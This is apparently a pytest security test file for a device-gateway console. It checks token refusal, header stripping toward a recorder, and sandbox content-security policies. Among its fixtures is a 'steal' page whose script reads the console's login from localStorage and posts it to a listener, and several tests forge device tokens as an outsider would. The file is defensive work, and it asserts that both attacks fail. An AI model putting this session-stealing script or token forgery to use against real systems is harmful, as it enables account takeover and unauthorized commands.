"""Device tokens, and device and recorder content kept out of the console's origin, with
the real tuvaris and tuvarid on 127.0.0.1.

Whoever knows a device's verify key can sign tokens for it; here the test does so itself
(test_device_web.token: HS256 with hmac/hashlib) and sends them through the public bridge
port, the way an outsider would. A fake recorder records every request it gets and serves
a page whose script tries to read the console's login from localStorage and report it to a
listener of the test."""
import http.client
import json
import os
import shutil
import subprocess
import threading
import time
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
from pathlib import Path
from types import SimpleNamespace

import pytest

import api
from harness import BIN, KEY, SOURCE, client_record, eventually, free_port, start_server, wait_connected, write_records
from test_device_web import DEVICE_ID, Web, token

OFFLINE_ID, OFFLINE_KEY = 8, "o" * 16  # registered, never connected
BARE_ID, BARE_KEY = 9, "b" * 16        # connected, no recorder configured
UNKNOWN_ID = 999
SANDBOX = "sandbox allow-scripts allow-forms allow-popups"
CHROMIUM = os.environ.get("CHROMIUM", "/usr/bin/chromium")

STEAL_PAGE = """<!doctype html><html><head><title>recorder</title></head><body><script>
(async () => {
  let got
  try { got = 'read:' + localStorage.getItem('tuvaris.session') } catch (e) { got = 'blocked:' + e.name }
  try { await fetch('http://127.0.0.1:%d/report', {method: 'POST', mode: 'no-cors', body: location.pathname + ' ' + got}) }
  catch (e) {}
  document.title = 'reported'
})()
</script></body></html>"""


class Recorder:
    """Records the path and headers of every request. Pages ending in .html are the page
    above (with a policy of the recorder's own that allows everything); anything else
    answers a small JSON."""

    def __init__(self, listener_port):
        self.seen = []
        rec = self

        class Handler(BaseHTTPRequestHandler):
            protocol_version = "HTTP/1.1"

            def log_message(self, *args):
                pass

            def answer(self):
                n = int(self.headers.get("Content-Length", "0"))
                if n:
                    self.rfile.read(n)
                rec.seen.append((self.path, {k.lower(): v for k, v in self.headers.items()}))
                if self.path.split("?")[0].endswith(".html"):
                    data, kind = (STEAL_PAGE % listener_port).encode(), "text/html; charset=utf-8"
                else:
                    data, kind = b'{"recorder":true}', "application/json"
                self.send_response(200)
                self.send_header("Content-Type", kind)
                self.send_header("Content-Security-Policy", "default-src * 'unsafe-inline'")
                self.send_header("Content-Length", str(len(data)))
                self.end_headers()
                if self.command != "HEAD":
                    self.wfile.write(data)

            do_GET = do_POST = do_HEAD = answer

        self.server = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


class Listener:
    """Where a page's script sends what it read."""

    def __init__(self):
        self.reports = []
        lst = self

        class Handler(BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def do_POST(self):
                lst.reports.append(self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode())
                self.send_response(204)
                self.send_header("Access-Control-Allow-Origin", "*")
                self.end_headers()

        self.server = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


def start_daemon(gw, did, key, vidmora=None):
    d = gw.device(key)
    lines = [f"ID = {did}", f'ServerAddr = "127.0.0.1:{gw.bridge_port}"', f'Vkey = "{key}"', 'ConnType = "tcp"']
    if vidmora:
        lines.append(f'VidmoraAPI = "{vidmora}"')
    lines += ["[Web]", f"Port = {free_port()}"]
    (d.root / "configs" / "tvd.toml").write_text("\n".join(lines) + "\n")
    d.start()
    return d


def request(gw, method, path, headers=None, body=None, login=True):
    """(status, [(name, value)...] as sent, body) of one request to the web port."""
    conn = http.client.HTTPConnection("127.0.0.1", gw.web_port, timeout=10)
    h = {"Authorization": f"Bearer {gw.token}"} if login else {}
    h.update(headers or {})
    try:
        conn.request(method, path, body=body, headers=h)
        r = conn.getresponse()
        return r.status, r.getheaders(), r.read()
    finally:
        conn.close()


def fields(headers, name):
    return [v for k, v in headers if k.lower() == name.lower()]


@pytest.fixture
def site(gateway, tmp_path):
    """The server with the console's files, device 7 with a recorder, device 9 without one
    and device 8 registered but offline."""
    listener = Listener()
    recorder = Recorder(listener.port)
    built = Path(BIN).parent / "www"
    www = gateway.root / "www"
    if (built / "index.html").exists():
        os.symlink(built, www)
    else:
        (www / "assets").mkdir(parents=True)
        (www / "index.html").write_text("<!doctype html><title>console</title>")
        (www / "assets" / "app.js").write_text("console.log(1)\n")
    gateway.console_built = (built / "index.html").exists()
    write_records(gateway.configs / ".conf.d", [client_record(DEVICE_ID, KEY), client_record(OFFLINE_ID, OFFLINE_KEY),
                                                client_record(BARE_ID, BARE_KEY)], [])
    start_server(gateway)
    start_daemon(gateway, DEVICE_ID, KEY, vidmora=f"127.0.0.1:{recorder.port}")
    start_daemon(gateway, BARE_ID, BARE_KEY)
    wait_connected(gateway)
    gateway.token = api.token(gateway)
    gateway.recorder, gateway.listener = recorder, listener
    for did in (DEVICE_ID, BARE_ID):
        assert eventually(lambda: request(gateway, "GET", f"/v1/tvd/{did}/status")[0] == 200, timeout=20)
    yield gateway
    recorder.close()
    listener.close()


@pytest.fixture
def commands(site, tmp_path):
    """The device's local web service through the bridge port: c.web asks it,
    c.post_command(auth) posts a command that creates c.witness."""
    c = SimpleNamespace(site=site, web=Web(site), witness=tmp_path / "ran")
    c.run = {"path": "/", "command": f"touch {c.witness}"}

    def post_command(auth):
        status, _, data = c.web.request("POST", "/command", json.dumps(c.run).encode(),
                                        {"Content-Type": "application/json", "Authorization": auth})
        return status, data

    c.post_command = post_command
    return c


TEN_YEARS = 10 * 365 * 86400.0


def test_tokens_the_server_would_not_issue_are_refused_through_the_bridge_port(commands):
    refused = {
        "a ten-year command token": token(lifetime=TEN_YEARS, purpose="command"),
        "2 h and 10 s": token(lifetime=2 * 3600 + 10, purpose="command"),
        "issued 10 minutes ahead": token(lifetime=660, iat=time.time() + 600, purpose="command"),
        "no purpose": token(purpose=None),
        "a proxied-request token": token(purpose="proxy"),
        "an upgrade token": token(purpose="upgrade"),
        "an unknown purpose": token(purpose="root"),
    }
    for name, tok in refused.items():
        for auth in (tok, "tuvarid " + tok):
            status, data = commands.post_command(auth)
            assert status == 401 and json.loads(data)["msg"], (name, status, data)
    assert not commands.witness.exists(), "a refused token ran a command"


def test_an_upgrade_needs_an_upgrade_token_and_the_page_a_proxied_request_token(commands):
    web = commands.web
    status, _, data = web.request("POST", "/upgrade", b"x", {
        "Content-Type": "multipart/form-data; boundary=b", "Authorization": token(purpose="command")})
    assert status == 401, data
    for tok in (token(purpose="command"), token(lifetime=TEN_YEARS), token(purpose=None)):
        status, _, data = web.request("GET", "/status", headers={"Authorization": tok})
        assert status == 401, (tok, data)


def test_the_token_the_page_proxy_gives_the_device_runs_nothing(commands):
    # /command and /upgrade through /v1/tvd
    for path in ("/command", "/upgrade"):
        status, _, data = request(commands.site, "POST", f"/v1/tvd/{DEVICE_ID}{path}",
                                  {"Content-Type": "application/json"}, json.dumps(commands.run).encode())
        # the daemon's 401, as the page proxy answers it
        assert status == 400 and json.loads(data)["msg"] == "token is for another purpose", (path, status, data)
    assert not commands.witness.exists(), "a refused token ran a command"


def test_a_command_token_as_the_server_mints_it_passes_within_the_clock_skew(commands):
    status, data = commands.post_command("tuvarid " + token(lifetime=7200, iat=time.time() + 30, purpose="command"))
    assert status == 200 and commands.witness.exists(), data


def test_the_recorder_never_sees_a_device_token(site):
    rec = site.recorder
    # the device page's request carries the server's token to the daemon, which passes
    # /vidmora on; the caller's own credentials on the recorder route likewise
    status, _, data = request(site, "GET", f"/v1/tvd/{DEVICE_ID}/vidmora/api/info")
    assert status == 200 and json.loads(data) == {"recorder": True}
    status, _, _ = request(site, "POST", f"/v1/nvr/{DEVICE_ID}/api/login", {"Content-Type": "application/json"},
                           b"{}")
    assert status == 200
    status, _, _ = Web(site).request("GET", "/vidmora/api/x", headers={"Authorization": token(purpose="command")})
    assert status == 200
    assert [p for p, _ in rec.seen] == ["/vidmora/api/info", "/vidmora/api/login", "/vidmora/api/x"]
    leaked = [(p, h["authorization"]) for p, h in rec.seen if "authorization" in h]
    assert leaked == []


def test_device_and_recorder_answers_are_sandboxed_and_the_console_is_locked_down(site):
    cases = {
        "device page": ("GET", f"/v1/tvd/{DEVICE_ID}/status", True, 200),
        "device page, missing": ("GET", f"/v1/tvd/{DEVICE_ID}/no/such", True, 400),
        "device page, no login": ("GET", f"/v1/tvd/{DEVICE_ID}/status", False, 401),
        "device page, unknown device": ("GET", f"/v1/tvd/{UNKNOWN_ID}/status", True, None),
        "recorder page, its own policy replaced": ("GET", f"/v1/nvr/{DEVICE_ID}/index.html", False, 200),
        "recorder through the device page": ("GET", f"/v1/tvd/{DEVICE_ID}/vidmora/index.html", True, 200),
        "recorder, HEAD": ("HEAD", f"/v1/nvr/{DEVICE_ID}/index.html", False, 200),
        "recorder, unknown device": ("GET", f"/v1/nvr/{UNKNOWN_ID}/x", False, 502),
    }
    for name, (method, path, login, want) in cases.items():
        status, headers, _ = request(site, method, path, login=login)
        assert want is None or status == want, (name, status)
        assert fields(headers, "Content-Security-Policy") == [SANDBOX], (name, headers)

    for path in ("/admin/", "/admin/assets/", "/admin/no-such-file.js", "/admin/favicon.svg" if site.console_built
                 else "/admin/assets/app.js"):
        status, headers, _ = request(site, "GET", path, login=False)
        policy = fields(headers, "Content-Security-Policy")
        assert len(policy) == 1, (path, headers)
        directives = {d.split()[0]: d.split()[1:] for d in policy[0].split("; ")}
        assert directives["script-src"] == ["'self'"] and directives["frame-ancestors"] == ["'none'"], policy
        assert "'unsafe-inline'" not in directives.get("default-src", []), policy
        assert fields(headers, "X-Content-Type-Options") == ["nosniff"], path
        assert fields(headers, "Referrer-Policy") == ["same-origin"], path


def test_the_recorder_route_answers_alike_without_a_recorder(site):
    def answer(did):
        status, headers, data = request(site, "GET", f"/v1/nvr/{did}/api/x?a=1", login=False)
        return status, data, sorted((k.lower(), v) for k, v in headers if k.lower() not in ("date", "x-trace-id"))

    # the offline device's row is in the database (from the first sync pass)
    assert eventually(lambda: api.device_row(api.Client(site, site.token), OFFLINE_KEY), timeout=20)
    unknown = answer(UNKNOWN_ID)
    assert unknown[0] == 502 and unknown[1] == b""
    assert answer(OFFLINE_ID) == unknown
    assert answer(BARE_ID) == unknown
    # a recorder that is configured but does not answer is no different
    assert answer(DEVICE_ID)[0] == 200
    site.recorder.close()
    assert answer(DEVICE_ID) == unknown
    # nor a device that has just gone away
    site.devices[1].stop()
    assert eventually(lambda: answer(BARE_ID) == unknown)


@pytest.mark.timeout(180)
def test_a_recorder_page_cannot_read_the_console_login(site):
    if not Path(CHROMIUM).exists():
        pytest.skip(f"no Chromium at {CHROMIUM} (Debian's package chromium)")
    node = shutil.which("node")
    if not node:
        pytest.skip("no node to drive Chromium")
    if not (SOURCE / "console" / "node_modules" / "playwright-core").exists():
        pytest.skip("playwright-core is not installed in console/node_modules (npm ci)")
    origin = f"http://127.0.0.1:{site.web_port}"
    secret = "console-login-" + os.urandom(8).hex()
    pages = [f"{origin}/v1/nvr/{DEVICE_ID}/steal.html", f"{origin}/v1/tvd/{DEVICE_ID}/vidmora/steal.html"]
    args = {"chromium": CHROMIUM, "source": str(SOURCE), "origin": origin, "pages": pages,
            "session": {"token": secret, "expiredAt": int(time.time()) + 3600, "user": None, "mustReset": False},
            "console": site.console_built}
    # the device page is opened as the console opens it: a new tab with the login in the query
    args["pages"][1] += "?" + "token=Bearer%20" + site.token
    r = subprocess.run([node, str(Path(__file__).with_name("sandbox_browser.mjs")), json.dumps(args)],
                       capture_output=True, text=True, timeout=150)
    assert r.returncode == 0, r.stderr[-3000:]
    out = json.loads(r.stdout.strip().splitlines()[-1])
    assert out["reported"] == args["pages"]
    reports = eventually(lambda: len(site.listener.reports) == 2 and sorted(site.listener.reports))
    # both scripts ran, and localStorage was closed to them
    assert reports == [f"/v1/nvr/{DEVICE_ID}/steal.html blocked:SecurityError",
                       f"/v1/tvd/{DEVICE_ID}/vidmora/steal.html blocked:SecurityError"], reports
    assert all(secret not in r for r in reports)
    # the console itself runs under its own policy without a refusal
    assert out["violations"] == []
